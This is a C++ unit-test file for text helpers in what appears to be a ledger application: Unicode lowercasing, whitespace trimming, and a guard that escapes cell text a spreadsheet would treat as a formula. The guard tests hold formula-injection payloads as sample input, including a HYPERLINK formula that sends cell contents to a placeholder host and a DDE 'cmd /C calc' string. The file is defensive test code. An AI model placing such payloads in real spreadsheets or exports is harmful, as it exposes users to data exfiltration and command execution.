#include <gtest/gtest.h>

#include <string>

#include "model/ledger.hpp"
#include "model/spreadsheet.hpp"

TEST(Text, ToLowerCoversUnicode) {
    const struct {
        const char* text;
        const char* lower;
    } cases[] = {
        {"Coffee SHOP 42", "coffee shop 42"},
        {"\xc3\x80\xc3\x89\xc3\x8e\xc3\x96", "\xc3\xa0\xc3\xa9\xc3\xae\xc3\xb6"},  // ÀÉÎÖ
        {"\xc4\xb0", "i\xcc\x87"},                     // İ becomes i and a combining dot
        {"\xce\xa3\xce\x91\xce\xa3", "\xcf\x83\xce\xb1\xcf\x83"},  // ΣΑΣ, no final-sigma rule
        {"\xd0\x94\xd0\x9e\xd0\x9c", "\xd0\xb4\xd0\xbe\xd0\xbc"},  // ДОМ
        {"\xc4\x80\xc4\x81\xc4\x82", "\xc4\x81\xc4\x81\xc4\x83"},  // ĀāĂ: alternating capitals
        {"\xc5\xb8", "\xc3\xbf"},                      // Ÿ
        {"\xc7\x85", "\xc7\x86"},                      // titlecase ǅ
        {"\xe2\x84\xaa", "k"},                         // Kelvin sign
        {"\xe1\xb2\x90", "\xe1\x83\x90"},              // Georgian Mtavruli
        {"\xf0\x90\x90\x80", "\xf0\x90\x90\xa8"},      // Deseret, four bytes
        {"\xc3\x9f", "\xc3\x9f"},                      // ß has no lowercase change
        {"\xe6\x97\xa5\xe6\x9c\xac", "\xe6\x97\xa5\xe6\x9c\xac"},  // no case at all
        {"", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(model::to_lower(c.text), c.lower) << c.text;
}

TEST(Text, ToLowerKeepsBytesThatAreNotUtf8) {
    const struct {
        std::string text;
        std::string lower;
    } cases[] = {
        {"\xff" "AB\xc3", "\xff" "ab\xc3"},          // stray bytes and a cut-off character
        {"\xc0\x80" "A", "\xc0\x80" "a"},            // overlong form
        {"\xed\xa0\x80" "A", "\xed\xa0\x80" "a"},    // an encoded surrogate
        {"\xf4\x90\x80\x80", "\xf4\x90\x80\x80"},    // above U+10FFFF
        {"\xc3(\xc3\x89", "\xc3(\xc3\xa9"},          // a lead byte without its tail
        {std::string("A\0B", 3), std::string("a\0b", 3)},
    };
    for (const auto& c : cases) EXPECT_EQ(model::to_lower(c.text), c.lower);
}

TEST(Text, TrimRemovesUnicodeWhiteSpace) {
    const struct {
        const char* text;
        const char* trimmed;
    } cases[] = {
        {" \t\n x y \r\n\v\f", "x y"},
        {"\xc2\xa0x\xc2\xa0", "x"},            // no-break space
        {"\xe3\x80\x80x\xe3\x80\x80", "x"},    // ideographic space
        {"\xe2\x80\xa8x\xe2\x80\xa9", "x"},    // line and paragraph separators
        {"\xc2\x85x\xe2\x80\x8a", "x"},        // next line, hair space
        {"\xe1\x9a\x80x\xe2\x81\x9f\xe2\x80\xaf", "x"},
        {"\xe2\x80\x8bx", "\xe2\x80\x8bx"},    // zero-width space is no white space
        {"\xef\xbb\xbfx", "\xef\xbb\xbfx"},    // nor is a byte-order mark
        {"\xa0x\xc2", "\xa0x\xc2"},            // bytes that are no characters stay
        {"x\xe2\x80", "x\xe2\x80"},
        {"  \xc2\xa0 ", ""},
        {"", ""},
        {"a b", "a b"},
    };
    for (const auto& c : cases) EXPECT_EQ(model::trim(c.text), c.trimmed) << c.text;
}

TEST(Text, EqualsIgnoringAsciiCase) {
    EXPECT_TRUE(model::equals_ascii_nocase("Coffee Shop", "cOFFEE sHOP"));
    EXPECT_TRUE(model::equals_ascii_nocase("", ""));
    EXPECT_FALSE(model::equals_ascii_nocase("Coffee", "Coffee "));
    EXPECT_FALSE(model::equals_ascii_nocase("Caf\xc3\xa9", "CAF\xc3\x89"));  // é against É
    EXPECT_FALSE(model::equals_ascii_nocase("[", "{"));  // 0x5B and 0x7B differ by 32, not letters
    EXPECT_FALSE(model::equals_ascii_nocase("@", "`"));
}

// A text cell that a spreadsheet would take for a formula gets an apostrophe
// first; any other text goes out as it is.
TEST(Text, SpreadsheetGuardMarksTextsThatWouldBeFormulas) {
    const struct {
        const char* text;
        const char* guard;
    } cases[] = {
        {"=HYPERLINK(\"http://x?\"&A1,\"x\")", "'"},
        {"=cmd|' /C calc'!A0", "'"},
        {"+1", "'"},
        {"-Misc", "'"},
        {"-12.50", "'"},  // as a payee or memo it is text, and stays text
        {"@SUM(A1:A9)", "'"},
        {"\tTab first", "'"},
        {"\rReturn first", "'"},
        {"=", "'"},
        {"", ""},
        {"Corner Grocer", ""},
        {"101", ""},
        {" =1+1", ""},  // a space first: no spreadsheet reads a formula
        {"a=b", ""},
        {"Joe's - Diner", ""},
        {"'=already marked", ""},
        {"\u00c9picerie", ""},
        {"\nline first", ""},
        {"(555) 010-0199", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(model::spreadsheet_guard(c.text), c.guard) << c.text;
}
